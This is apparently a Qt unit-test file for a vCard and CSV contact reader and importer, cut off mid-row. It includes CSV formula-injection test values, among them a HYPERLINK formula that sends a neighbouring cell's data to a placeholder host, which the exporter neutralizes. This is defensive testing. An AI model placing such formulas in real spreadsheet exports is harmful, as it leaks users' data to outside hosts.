    // The expected lines are the reader's view of each fixture: charset, quoted-printable and
    // folds are already undone, and the phones are joined with the preferred one first.
    QTest::newRow("2.1 do Android, quoted-printable UTF-8 com quebra suave e foto")
        << Fixture("android_21_qp.vcf")
        << QStringList {
               QStringLiteral(
                   "João Simões da Conceição e Albuquerque Melão | +55 11 98888-7777 / (11) 3333-4444"),
               QStringLiteral("Érica | 0800 123 456"), QStringLiteral("Luís Barbosa | ")
           };
    QTest::newRow("2.1 de celular antigo, ISO-8859-1, Windows-1252 e sem charset")
        << Fixture("celular_antigo_21.vcf")
        << QStringList { QStringLiteral("Antônio Gonçalves | 9999-0000"),
               QStringLiteral("Padaria Pão “Quente” | 3232-1010"),
               QStringLiteral("Zélia Araújo | 7070-8080") };
    QTest::newRow("3.0 do iPhone, type=pref e TYPE=CELL,pref")
        << Fixture("iphone_30.vcf")
        << QStringList { QStringLiteral("Mariana Lopes Ferreira | (21) 99876-5432 / (21) 2555-0101"),
               QStringLiteral("Dr. Paulo Oliveira, Jr. | 99111-2222 / 3300-1000") };
    QTest::newRow("4.0 de servidor, tel: em URI e pref=1 antes de pref=2")
        << Fixture("servidor_40.vcf")
        << QStringList { QStringLiteral("Renata Kühn | +55-11-97070-6060 / +55-11-3030-4040"),
               QStringLiteral("Tiago Nunes | 98181-7070 / 3131-2020 / 3232-0000") };
    QTest::newRow("só LF, N sem FN, vários TEL")
        << Fixture("so_lf_n_sem_fn.vcf")
        << QStringList { QStringLiteral("Beatriz Helena Costa | 4141-5151"),
               QStringLiteral("Vinícius Prado | 4242-5252 / 4242-5253") };

    // Caio's phones come as 1, 2, 3, 4. The first one marked is 3, so it moves to the front and
    // the others keep their order, 4 included although PREF=1 marks it as well. None of Duda's
    // phones is marked, so nothing moves.
    QTest::newRow("todos os TEL, o primeiro marcado preferido antes; PREF=2 não marca")
        << QByteArray("BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Caio\r\nTEL:1\r\nTEL;PREF=2:2\r\nTEL;TYPE=pref:3\r\n"
                      "TEL;PREF=1:4\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Duda\r\nTEL:5\r\nTEL;PREF=2:6\r\nTEL;PREF=3:7\r\n"
                      "END:VCARD\r\n")
        << QStringList { QStringLiteral("Caio | 3 / 1 / 2 / 4"), QStringLiteral("Duda | 5 / 6 / 7") };
    // The two bytes of ã, C3 and A3, stand on either side of the soft break. The pieces have to be
    // joined as bytes and decoded afterwards; decoding each piece alone would lose the character.
    QTest::newRow("quebra suave no meio de um caractere")
        << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nFN;CHARSET=UTF-8;ENCODING=QUOTED-PRINTABLE:Jo=C3=\r\n"
                      "=A3o=20=\r\nda Silva\r\nTEL;PREF;ENCODING=QUOTED-PRINTABLE:1=\r\n2\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("João da Silva | 12") };
    // Unfolding removes exactly one blank or tab. The second of the two blanks before Maria
    // belongs to the text and stays, while Sousa, after a single tab, is joined directly to the
    // word before it.
    QTest::newRow("linhas dobradas com espaço e tabulação")
        << QByteArray(
               "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ana\r\n  Maria\r\n\tSousa\r\nTEL:1\r\n 2\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("Ana MariaSousa | 12") };
    QTest::newRow("escapes do 3.0") << QByteArray(
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:A\\;B\\,C\\\\D\\:E\\x\r\nTEL:1\\,2\r\nEND:VCARD\r\n"
        "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Ana\\nMaria\r\nEND:VCARD\r\n")
                                    << QStringList { QStringLiteral("A;B,C\\D:E\\x | 1,2"),
                                           QStringLiteral("Ana\nMaria | ") };
    // An FN of blanks counts as missing and the name is built from N instead. The title in its
    // fourth part is left out.
    QTest::newRow("N com partes vazias e FN vazio")
        << QByteArray("BEGIN:VCARD\nVERSION:3.0\nFN:  \nN:Lima;;;Sr.;\nEND:VCARD\n")
        << QStringList { QStringLiteral("Lima | ") };
    // A card that cannot be used takes its place in the list with a reason, so the numbers 1, 2
    // and 3 are positions in the file and the reading goes on after each. A phone that cannot be
    // decoded rejects its whole card, even one with a good name.
    QTest::newRow("sem nome, charset desconhecido, telefone em charset desconhecido")
        << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nTEL:1\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:2.1\r\nFN;CHARSET=KOI8-R:abc\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:2.1\r\nFN:Rui\r\nTEL;CHARSET=EBCDIC:1\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("[sem nome] 1"),
               QStringLiteral("[conjunto de caracteres desconhecido (KOI8-R)] 2"),
               QStringLiteral("[telefone em conjunto de caracteres desconhecido (EBCDIC)] 3") };
    // The colon inside the quoted parameter does not start the value, and the FN: that follows is
    // only text of X-FOO. The lone CRs are line ends, and the group prefix item9 is not part of
    // the property name.
    QTest::newRow("CR solto, BOM, minúsculas, grupo e propriedades desconhecidas") << QByteArray(
        "\xEF\xBB\xBF"
        "begin:vcard\rversion:3.0\rX-FOO;X-BAR=\"a:b\":FN:Falso\ritem9.fn:Rita\r"
        "item9.tel:3\rend:vcard\r") << QStringList { QStringLiteral("Rita | 3") };
    // An empty AGENT followed at once by BEGIN opens a nested card. Its name and its phone 2 are
    // skipped, and after its END the lines belong to the outer card again, which is how phone 1
    // reaches Chefe.
    QTest::newRow("cartão de AGENT dentro de um cartão")
        << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nFN:Chefe\r\nAGENT:\r\nBEGIN:VCARD\r\nVERSION:2.1\r\n"
                      "FN:Secretária\r\nTEL:2\r\nEND:VCARD\r\nTEL:1\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("Chefe | 1") };
    QTest::newRow("cartão sem END fechado pelo BEGIN seguinte")
        << Fixture("sem_end.vcf")
        << QStringList { QStringLiteral("Abel Sem Fim | 1111 [sem END]"), QStringLiteral("Bia | 2222"),
               QStringLiteral("Caio | 3333"), QStringLiteral("Dora | 4444"), QStringLiteral("Edu | 5555"),
               QStringLiteral("Fábio | 6666") };
    // Only an empty AGENT directly before BEGIN opens a nested card. In both pairs here that does
    // not hold, so the BEGIN starts a new contact and the card before it is closed without its
    // END.
    QTest::newRow("BEGIN depois de um AGENT com valor, ou de outra linha depois do AGENT")
        << QByteArray("BEGIN:VCARD\r\nFN:Chefe\r\nAGENT;VALUE=uri:CID:sec\r\nBEGIN:VCARD\r\nFN:Outro\r\nEND:"
                      "VCARD\r\n"
                      "BEGIN:VCARD\r\nFN:Gil\r\nAGENT:\r\nTEL:1\r\nBEGIN:VCARD\r\nFN:Ivo\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("Chefe |  [sem END]"), QStringLiteral("Outro | "),
               QStringLiteral("Gil | 1 [sem END]"), QStringLiteral("Ivo | ") };
    // The second BEGIN inside the nested card is taken as a new contact of the file. Chefe is
    // closed without END, the nested card is dropped with its phone, and Zeca is read as usual.
    QTest::newRow("cartão de AGENT sem END: o seguinte começa de novo")
        << QByteArray("BEGIN:VCARD\r\nFN:Chefe\r\nAGENT:\r\nBEGIN:VCARD\r\nFN:Sec\r\nTEL:2\r\n"
                      "BEGIN:VCARD\r\nFN:Zeca\r\nTEL:3\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("Chefe |  [sem END]"), QStringLiteral("Zeca | 3") };
    QTest::newRow("três telefones, o preferido primeiro")
        << Fixture("tres_telefones.vcf")
        << QStringList { QStringLiteral(
               "Patrícia Gomes | (31) 98888-0000 / (31) 3333-0000 / (31) 3444-0000") };
    // Phones are trimmed before they are compared, so " 1 " repeats the first one, and the tel:
    // prefix is removed before that, so the URI and the plain 2 are the same number.
    QTest::newRow("telefones vazios e repetidos uma vez só") << QByteArray(
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Rita\r\nTEL:1\r\nTEL:  \r\nTEL;TYPE=CELL: 1 \r\n"
        "TEL;VALUE=uri:tel:2\r\nTEL:2\r\nEND:VCARD\r\n") << QStringList { QStringLiteral("Rita | 1 / 2") };
    // The string serves both as the name of the row and as the name of the fixture, and the two
    // byte orders must give the same contacts.
    for (const char *utf16 : { "utf16be.vcf", "utf16le.vcf" })
        QTest::newRow(utf16) << Fixture(utf16)
                             << QStringList { QStringLiteral("Conceição Ávila Nunes | +55 31 99999-0000"),
                                    QStringLiteral("Øyvind | 1") };
    // An = at the end of a line without a colon is not a quoted-printable break, and a quote that
    // never closes must not swallow what follows its own folded line. Both X lines are dropped and
    // the TEL after them is still read.
    QTest::newRow("linha sem dois-pontos terminada em = e dobrada, e aspas abertas num parâmetro")
        << QByteArray(
               "BEGIN:VCARD\r\nFN:Ana\r\nX=\r\n =\r\n =\r\nX;P=\"\r\n :=\r\n :=\r\nTEL:1\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("Ana | 1") };
    // On the line of phone 2 the PREF is parameter 65 and is ignored; on that of phone 3 it is
    // number 64 and counts, so 3 comes first. In N a plain comma separates several values of a
    // part, an escaped one belongs to the text, and the thousands of parts at the end add nothing
    // to the name.
    QTest::newRow("só os 64 primeiros parâmetros contam; N com vírgulas escapadas e muitas partes")
        << (QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ana\r\nTEL:1\r\nTEL") + QByteArray(";X").repeated(64)
               + ";PREF:2\r\nTEL" + QByteArray(";X").repeated(63) + ";PREF:3\r\nEND:VCARD\r\n"
               + "BEGIN:VCARD\r\nVERSION:3.0\r\nN:Lima\\, Sá;Ana,, Bia ,Cid\\,Jr;Rosa"
               + QByteArray(";x").repeated(5000) + "\r\nEND:VCARD\r\n")
        << QStringList { QStringLiteral("Ana | 3 / 1 / 2"),
               QStringLiteral("Ana Bia Cid,Jr Rosa Lima, Sá | ") };
    QTest::newRow("último cartão sem END") << QByteArray("BEGIN:VCARD\r\nFN:Ivo\r\nTEL:5\r\n")
                                           << QStringList { QStringLiteral("Ivo | 5 [sem END]") };
    // Without a single BEGIN the whole file is refused, which is an error of the file and not a
    // list with no contacts.
    QTest::newRow("texto que não é vCard")
        << QByteArray("FN:Ana\r\nTEL:1\r\n")
        << QStringList { QStringLiteral("erro: não há nele nenhum cartão vCard (BEGIN:VCARD)") };
    QTest::newRow("arquivo vazio") << QByteArray()
                                   << QStringList { QStringLiteral(
                                          "erro: não há nele nenhum cartão vCard (BEGIN:VCARD)") };
}

void tst_Contatos::le_vcard()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, esperado);
    // Le_Bytes gives this text for a fixture that is not there; stopping here names the real cause
    // instead of a puzzling difference in contacts.
    QVERIFY(!bytes.startsWith("<ausente>"));
    const Leitura_Contatos leitura = Le_Vcard(bytes);
    QCOMPARE(Descreve(leitura), esperado);
    Confere_Telefones(leitura);
}

void tst_Contatos::le_csv_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("esperado");

    QTest::newRow("como a exportação grava, com BOM")
        << QByteArray("\xEF\xBB\xBFNome,Telefone,Letra,P\xC3\xA1gina,Posi\xC3\xA7\xC3\xA3o\r\n"
                      "Jos\xC3\xA9,1,J,1,1\r\n\"Ana, \"\"Nina\"\"\",\"2,3\",A,1,1\r\n")
        << QStringList { QStringLiteral("José | 1"), QStringLiteral("Ana, \"Nina\" | 2,3") };
    QTest::newRow("só LF, duas colunas, cabeçalho em minúsculas, espaços e linhas em branco")
        << QByteArray("nome , TELEFONE\n\n  Rui  ,  9 9 \n\nBia\n")
        << QStringList { QStringLiteral("Rui | 9 9"), QStringLiteral("Bia | ") };
    QTest::newRow("campo entre aspas em várias linhas, e a linha de cada registro")
        << QByteArray("Nome,Telefone\r\n\"Dora\r\nLima\",1\r\n,2\r\nEva,3\r\n")
        << QStringList { QStringLiteral("Dora\r\nLima | 1"), QStringLiteral("[sem nome] 4"),
               QStringLiteral("Eva | 3") };
    QTest::newRow("só o cabeçalho") << QByteArray("Nome,Telefone,Letra,Página,Posição") << QStringList {};
    QTest::newRow("Outlook em português: Nome ao lado de Sobrenome é o primeiro nome")
        << QByteArray("\"Nome\",\"Segundo Nome\",\"Sobrenome\",\"Telefone comercial\",\"Telefone "
                      "celular\",\"Fax comercial\"\r\n"
                      "\"Ana\",\"Maria\",\"Braga\",\"3333-0000\",\"98888-0000\",\"3333-0001\"\r\n"
                      "\"\",\"\",\"Castro\",\"\",\"\",\"\"\r\n")
        << QStringList { QStringLiteral("Ana Maria Braga | 3333-0000 / 98888-0000 / 3333-0001"),
               QStringLiteral("Castro | ") };
    QTest::newRow("nome completo antes das partes; organização quando não há nome")
        << QByteArray("Display Name,First Name,Last Name,Organization,Mobile Number,Work Phone\n"
                      "Dona Cida,Aparecida,Lopes,,1,2\n,Aparecida,Lopes,,,\n,,,Bar do Léo,3,\n,,,,4,\n")
        << QStringList { QStringLiteral("Dona Cida | 1 / 2"), QStringLiteral("Aparecida Lopes | "),
               QStringLiteral("Bar do Léo | 3"), QStringLiteral("[sem nome] 5") };
    QTest::newRow("Google: valores separados por :::, o rótulo com * primeiro, Phonetic não é telefone")
        << QByteArray("First Name,Phonetic First Name,Phone 1 - Label,Phone 1 - Value,Phone 2 - Label,Phone "
                      "2 - Value\r\n"
                      "Rui,Hui,Mobile,1 ::: 2 ::: 1,* Work,3 ::: 4\r\n")
        << QStringList { QStringLiteral("Rui | 3 / 4 / 1 / 2") };
    QTest::newRow("separador do cabeçalho: ; com vírgulas entre aspas, e tabulação")
        << QByteArray("\"Nome\";Telefone;\"a,b,c\"\r\nAna, a Bia;1,2;x\r\n")
        << QStringList { QStringLiteral("Ana, a Bia | 1,2") };
    QTest::newRow("tabulação") << QByteArray("Nome\tTelefone\tPágina\r\nAna;Bia\t1,2\t3\r\n")
                               << QStringList { QStringLiteral("Ana;Bia | 1,2") };
    QTest::newRow("UTF-16 BE com BOM")
        << QByteArray("\xFE\xFF\0N\0o\0m\0e\0,\0T\0e\0l\0\r\0\n\0J\0\xE9\0,\0\x31\0\r\0\n", 34)
        << QStringList { QStringLiteral("Jé | 1") };
    QTest::newRow("a marca de fórmula sai na leitura")
        << QByteArray("Nome,Telefone\r\nAna,'=1+1\r\n'-Bia-,'+55 11\r\nCid,''=x\r\nDavi,'abc\r\n")
        << QStringList { QStringLiteral("Ana | =1+1"), QStringLiteral("-Bia- | +55 11"),
               QStringLiteral("Cid | '=x"), QStringLiteral("Davi | 'abc") };
    QTest::newRow("linha só com colunas que não são lidas: sem nome, não em branco")
        << QByteArray("Nome,Telefone,E-mail\r\n  ,,\r\n,, ana@x.invalid\r\n")
        << QStringList { QStringLiteral("[sem nome] 3") };
    QTest::newRow("colunas a mais e a menos numa linha")
        << QByteArray("Nome,Telefone,Letra\r\nAna\r\nBia,2,B,x,y,z\r\n")
        << QStringList { QStringLiteral("Ana | "), QStringLiteral("Bia | 2") };
    QTest::newRow("cabeçalho sem coluna de nome")
        << QByteArray("E-mail,Phone\r\nana@x.invalid,1\r\n")
        << QStringList { QStringLiteral(
               "erro: a primeira linha não tem uma coluna de nome (tem \"E-mail\", "
               "\"Phone\"); exporte os contatos do outro programa como vCard (.vcf)") };
    QTest::newRow("cabeçalho sem nome, longo, numa linha só")
        << (QByteArray("Phone") + QByteArray(",", 1) + QByteArray(50, 'x') + QByteArray(",c").repeated(11)
               + "\r\n")
        << QStringList { QStringLiteral(
                             "erro: a primeira linha não tem uma coluna de nome (tem \"Phone\", \"")
               + QString(40, u'x') + QStringLiteral("…\", ") + QStringLiteral("\"c\", ").repeated(8)
               + QStringLiteral("e mais 3); exporte os contatos do outro programa como vCard (.vcf)") };
    // Past the columns the reader keeps, the count still tells how many the file has.
    QTest::newRow("cabeçalho sem nome, de 100.000 colunas")
        << (QByteArray("Phone") + QByteArray(",c").repeated(99999) + "\r\n1\r\n")
        << QStringList { QStringLiteral("erro: a primeira linha não tem uma coluna de nome (tem \"Phone\", ")
               + QStringLiteral("\"c\", ").repeated(9)
               + QStringLiteral("e mais 99990); exporte os contatos do outro programa como vCard (.vcf)") };
    QTest::newRow("vazio") << QByteArray()
                           << QStringList { QStringLiteral("erro: o arquivo não tem linha de cabeçalho") };
    QTest::newRow("só linhas em branco") << QByteArray(
        "\r\n\n  \r\n") << QStringList { QStringLiteral("erro: o arquivo não tem linha de cabeçalho") };
    QTest::newRow("aspas que não se fecham")
        << QByteArray("Nome,Telefone\r\nAna,1\r\n\"Bia,2\r\nCid,3\r\n")
        << QStringList { QStringLiteral("erro: as aspas abertas na linha 3 não se fecham") };
    QTest::newRow("Windows-1252 sem BOM, e linhas em branco antes do cabeçalho")
        << QByteArray("\r\n\r\nNome,Telefone\r\nJos\xE9 \x93Z\xE9\x94,1\r\n")
        << QStringList { QStringLiteral("José “Zé” | 1") };
    QTest::newRow("UTF-8 com um byte inválido: todo o arquivo em Windows-1252")
        << QByteArray("Nome,Telefone\r\nJos\xC3\xA9,1\r\nJo\xE3o,2\r\n")
        << QStringList { QStringLiteral("JosÃ© | 1"), QStringLiteral("João | 2") };
}

void tst_Contatos::le_csv()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, esperado);
    const Leitura_Contatos leitura = Le_Csv(bytes);
    QCOMPARE(Descreve(leitura), esperado);
    // The tables compare the phones only as joined text; this also checks the list that the import
    // works from.
    Confere_Telefones(leitura);
}

void tst_Contatos::formulas_neutralizadas_data()
{
    QTest::addColumn<QString>("valor");
    QTest::addColumn<QString>("celula"); // as the export writes it

    // Two rules meet in this cell: the apostrophe goes before the formula, and the quotes in the
    // value make the whole cell quoted, with each of them doubled.
    QTest::newRow("HYPERLINK com a célula vizinha")
        << QStringLiteral("=HYPERLINK(\"http://x.invalid/?x=\"&A2;\"ligar\")")
        << QStringLiteral("\"'=HYPERLINK(\"\"http://x.invalid/?x=\"\"&A2;\"\"ligar\"\")\"");
    QTest::newRow("=1+1") << QStringLiteral("=1+1") << QStringLiteral("'=1+1");
    QTest::newRow("= só") << QStringLiteral("=") << QStringLiteral("'=");
    QTest::newRow("@") << QStringLiteral("@SUM(A1:A9)") << QStringLiteral("'@SUM(A1:A9)");
    QTest::newRow("- com letras") << QStringLiteral("-Ana-") << QStringLiteral("'-Ana-");
    QTest::newRow("+ sem algarismo") << QStringLiteral("+") << QStringLiteral("'+");
    // The leading + is harmless only when digits and phone signs alone follow; the word ramal
    // makes the value get its mark.
    QTest::newRow("+ com letras") << QStringLiteral("+55 11 ramal 2") << QStringLiteral("'+55 11 ramal 2");
    QTest::newRow("tabulação") << QStringLiteral("\tAna") << QStringLiteral("'\tAna");
    // The CR forces quotes around the cell, and the apostrophe goes inside them, since it is part
    // of the text of the cell.
    QTest::newRow("CR") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"");
    // The value already begins with an apostrophe that the reader would remove. One more is
    // written, so that taking one off gives back the original. The same holds for the row with two
    // and for the phone with an apostrophe.
    QTest::newRow("apóstrofo antes de uma fórmula") << QStringLiteral("'=x") << QStringLiteral("''=x");
    QTest::newRow("dois apóstrofos antes de um -") << QStringLiteral("''-x") << QStringLiteral("'''-x");
    // The reader leaves an apostrophe before ordinary text alone, so adding one here would come
    // back as part of the name.
    QTest::newRow("apóstrofo com texto") << QStringLiteral("'abc") << QStringLiteral("'abc");
    QTest::newRow("apóstrofo só") << QStringLiteral("'") << QStringLiteral("'");
    QTest::newRow("telefone com +") << QStringLiteral("+55 (11) 3333-4444")
                                    << QStringLiteral("+55 (11) 3333-4444");
    QTest::newRow("telefone com - . /") << QStringLiteral("-11.3333/4444") << QStringLiteral("-11.3333/4444");
    // Read as a formula this would give 2, but it has nothing except digits and signs, and a phone
    // of that shape is written as it is.
    QTest::newRow("telefone feito só de algarismos e sinais")
        << QStringLiteral("+1+1") << QStringLiteral("+1+1");
    QTest::newRow("telefone com apóstrofo") << QStringLiteral("'+55 11") << QStringLiteral("''+55 11");
    QTest::newRow("texto comum") << QStringLiteral("Ana = Bia") << QStringLiteral("Ana = Bia");
}

// A cell a spreadsheet would evaluate gets an apostrophe before it, unless it is plainly a
// phone number; reading takes the apostrophe off again, so the export comes back exactly,
// as a name and as a phone.
void tst_Contatos::formulas_neutralizadas()
{
    QFETCH(QString, valor);
    QFETCH(QString, celula);
    // The same value is placed once as a name and once as a phone, because both columns go through
    // the same marking and the same unmarking.
    const QList<Contato_Guardado> contatos = { { { valor, QStringLiteral("1") }, u'A', 1, 1 },
        { { QStringLiteral("Ana"), valor }, u'A', 1, 2 } };
    const QByteArray escrito = Formata_Csv(contatos);
    // The cell fills both places marked %1, so the two rows must agree on how the value is
    // written.
    QCOMPARE(escrito,
        "\xEF\xBB\xBF"
            + QStringLiteral("Nome,Telefone,Letra,Página,Posição\r\n%1,1,A,1,1\r\nAna,%1,A,1,2\r\n")
                  .arg(celula)
                  .toUtf8());
    QCOMPARE(Descreve(Le_Csv(escrito)),
        (QStringList { valor + QStringLiteral(" | 1"), QStringLiteral("Ana | ") + valor }));
}

void tst_Contatos::leitura_linear_data()
{
    QTest::addColumn<bool>("vcard");
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("esperado");

    // 2,097,152 lines of 4 bytes make the 8 MiB. A blank CSV line has only 2 bytes, which is why
    // that row repeats twice as many.
    constexpr int Linhas = 1 << 21; // 8 MiB of lines of four bytes
    // Each continuation ends in = and so looks like one more soft break of a line that keeps
    // growing. A reader that looked at the whole line again for each piece would take time with
    // the square of the size.
    QTest::newRow("vCard: linha sem dois-pontos terminada em = e dobrada")
        << true
        << (QByteArray("BEGIN:VCARD\r\nFN:Ana\r\nX=\r\n") + QByteArray(" =\r\n").repeated(Linhas)
               + "END:VCARD\r\n")
        << QStringList { QStringLiteral("Ana | ") };
    // The quote is never closed, so none of the colons in the folded lines starts the value.
    // Searching again from the start for each of them would be the slow way.
    QTest::newRow("vCard: aspas abertas num parâmetro, linhas dobradas com dois-pontos")
        << true
        << (QByteArray("BEGIN:VCARD\r\nFN:Ana\r\nX;P=\"\r\n") + QByteArray(" :=\r\n").repeated(Linhas)
               + "END:VCARD\r\n")
        << QStringList { QStringLiteral("Ana | ") };
    // The contact after the blank lines shows that the reader went through all of them and did not
    // stop early.
    QTest::newRow("CSV: linhas em branco")
        << false << (QByteArray("Nome,Telefone\r\n") + QByteArray("\r\n").repeated(2 * Linhas) + "Ana,1\r\n")
        << QStringList { QStringLiteral("Ana | 1") };
}

// Shapes that once took minutes at one megabyte: at 8 MiB each now takes well under a second
// (the bound leaves room for a sanitized build on a busy machine).
void tst_Contatos::leitura_linear()
{
    QFETCH(bool, vcard);
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, esperado);
    QElapsedTimer relogio;
    // Only the reading is timed; the table built the input before the test function started.
    relogio.start();
    const Leitura_Contatos leitura = vcard ? Le_Vcard(bytes) : Le_Csv(bytes);
    const qint64 ms = relogio.elapsed();
    // The result is checked before the time, so a reader that was fast because it gave up does not
    // pass.
    QCOMPARE(Descreve(leitura), esperado);
    QVERIFY2(ms < 10000, qPrintable(QStringLiteral("%1 ms").arg(ms)));
}

void tst_Contatos::limite_de_contatos_data()
{
    QTest::addColumn<bool>("vcard");
    QTest::addColumn<int>("contatos");

    // The two sizes stand on either side of the bound: exactly Contatos_Maximos contacts are
    // accepted, and one more is refused.
    for (const int a_mais : { 0, 1 }) {
        const QByteArray quantos = a_mais ? "um a mais" : "no limite";
        QTest::newRow("vCard " + quantos) << true << int(Contatos_Maximos) + a_mais;
        QTest::newRow("CSV " + quantos) << false << int(Contatos_Maximos) + a_mais;
    }
}

// A file is read whole into contacts: one of millions of tiny ones would take gigabytes, so past
// the bound the file is refused as a whole.
void tst_Contatos::limite_de_contatos()
{
    QFETCH(bool, vcard);
    QFETCH(int, contatos);
    // The cards have no END to keep them small, at 17 bytes each; every BEGIN closes the card
    // before it and the end of the file closes the last. In CSV a contact takes just 2 bytes after
    // the header.
    const QByteArray bytes = vcard ? QByteArray("BEGIN:VCARD\nFN:a\n").repeated(contatos)
                                   : QByteArray("Nome\n") + QByteArray("a\n").repeated(contatos);
    const Leitura_Contatos leitura = vcard ? Le_Vcard(bytes) : Le_Csv(bytes);
    if (contatos > Contatos_Maximos) {
        QCOMPARE(leitura.erro, QStringLiteral("o arquivo tem mais de 1.000.000 contatos"));
        // The refusal leaves no contacts behind, so a caller cannot go on with the first million
        // by mistake.
        QVERIFY(leitura.contatos.isEmpty());
    } else {
        QCOMPARE(leitura.erro, QString());
        QCOMPARE(leitura.contatos.size(), contatos);
        QCOMPARE(leitura.contatos.last().contato.nome, QStringLiteral("a"));
    }
}

void tst_Contatos::importa_data()
{
    QTest::addColumn<bool>("com_agenda");
    QTest::addColumn<Agenda>("antes");
    QTest::addColumn<QByteArray>("linhas"); // of a CSV file, after its header
    QTest::addColumn<QString>("relato");
    QTest::addColumn<int>("status");
    QTest::addColumn<Agenda>("novas");

    QTest::newRow("sem agenda ainda: criada como na primeira vez")
        << false << Agenda {} << QByteArray("Ana,1\r\nBia,2\r\n")
        << QStringLiteral("2 importados, 0 já existentes, 0 não importados\n") << 0
        << Agenda { { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") },
               { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("2") } };
    QTest::newRow("primeira posição livre, e um telefone sem nome ocupa a sua")
        << true
        << Agenda { { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") },
               { u'A', 1, 2, QString(), QStringLiteral("555") },
               { u'A', 1, 4, QStringLiteral("Alda"), QStringLiteral("4") } }
        << QByteArray("Abel,7\r\nana maria,8\r\nAldo,9\r\n")
        << QStringLiteral("3 importados, 0 já existentes, 0 não importados\n") << 0
        << Agenda { { u'A', 1, 3, QStringLiteral("Abel"), QStringLiteral("7") },
               { u'A', 1, 5, QStringLiteral("ana maria"), QStringLiteral("8") },
               { u'A', 2, 1, QStringLiteral("Aldo"), QStringLiteral("9") } };
    QTest::newRow("letras X, Y, Z e W em minúsculas")
        << true << Agenda {} << QByteArray("xuxa,1\r\nyara,2\r\nzeca,3\r\nwilson,4\r\n")
        << QStringLiteral("4 importados, 0 já existentes, 0 não importados\n") << 0
        << Agenda { { u'X', 1, 1, QStringLiteral("xuxa"), QStringLiteral("1") },
               { u'Y', 1, 1, QStringLiteral("yara"), QStringLiteral("2") },
               { u'Z', 1, 1, QStringLiteral("zeca"), QStringLiteral("3") },
               { u'W', 1, 1, QStringLiteral("wilson"), QStringLiteral("4") } };
    QTest::newRow("inicial com acento na sua letra; sem letra, recusada")
        << true << Agenda {}
        << QByteArray("K\xC3\xA1tia,1\r\n\xC3\x89rica,2\r\n3M,3\r\n\xC3\x9f"
                      "ertha,4\r\nIvo,5\r\n\xC3\xa2ngela,6\r\n\xC3\x91\xC3\xBA\xC3\xB1"
                      "ez,7\r\n"
                      "\xC3\x98yvind,8\r\n\xC3\x86sa,9\r\n")
        << QStringLiteral("Kátia: a inicial K não é uma das letras da agenda\n"
                          "3M: a inicial 3 não é uma das letras da agenda\n"
                          "ßertha: a inicial SS não é uma das letras da agenda\n"
                          "Øyvind: a inicial Ø não é uma das letras da agenda\n"
                          "Æsa: a inicial Æ não é uma das letras da agenda\n"
                          "4 importados, 0 já existentes, 5 não importados\n")
        << 1
        << Agenda { { u'E', 1, 1, QStringLiteral("Érica"), QStringLiteral("2") },
               { u'I', 1, 1, QStringLiteral("Ivo"), QStringLiteral("5") },
               { u'A', 1, 1, QStringLiteral("ângela"), QStringLiteral("6") },
               { u'N', 1, 1, QStringLiteral("Ñúñez"), QStringLiteral("7") } };
    QTest::newRow("símbolos retirados; letras e quebras de linha recusadas")
        << true << Agenda {}
        << QByteArray("M\xC3\xA3"
                      "e \xE2\x9D\xA4\xEF\xB8\x8F,1\r\nAna \xF0\x9F\x98\x80,1\r\n"
                      "Bia,\xE2\x98\x8E 123\r\n"
                      "\xF0\x9F\x91\x8D\xF0\x9F\x8F\xBD Beto \xF0\x9F\x87\xA7\xF0\x9F\x87\xB7,2\r\n"
                      "Caio \xF0\x9F\x91\xA8\xE2\x80\x8D\xF0\x9F\x91\xA9\xE2\x80\x8D\xF0\x9F\x91\xA7 "
                      "da Silva,3\r\n"
                      "\xE2\x9D\xA4\xEF\xB8\x8F,4\r\nCida\xC5\x81,3\r\n"
                      "\"Dora\nLima\",4\r\nEdu,\"1\r\n2\"\r\nFabio,\"\xE2\x80\xA8\"\r\nGil,7\r\n"
                      "Hugo \xC2\xA9\xEF\xB8\x8F \xE2\x84\xA2,8\r\n")
        << QStringLiteral(
               "Mãe ❤️: importado sem os símbolos que a agenda não guarda, como «Mãe»\n"
               "Ana 😀: importado sem os símbolos que a agenda não guarda, como «Ana»\n"
               "Bia: importado sem os símbolos que a agenda não guarda, como «Bia», telefone «123»\n"
               "👍🏽 Beto 🇧🇷: importado sem os símbolos que a agenda não guarda, como «Beto»\n"
               "Caio 👨‍👩‍👧 da Silva: importado sem os símbolos que a agenda não guarda, "
               "como «Caio  da Silva»\n"
               "❤️: o nome tem o caractere ❤ (U+2764), que a agenda não guarda\n"
               "CidaŁ: o nome tem o caractere Ł (U+0141), que a agenda não guarda\n"
               "Dora\\nLima: o nome tem uma quebra de linha\n"
               "Edu: o telefone tem uma quebra de linha\n"
               "Fabio: o telefone tem uma quebra de linha\n"
               "Hugo ©️ ™: importado sem os símbolos que a agenda não guarda, como «Hugo © ™»\n"
               "7 importados, 0 já existentes, 5 não importados\n")
        << 1
        << Agenda { { u'M', 1, 1, QStringLiteral("Mãe"), QStringLiteral("1") },
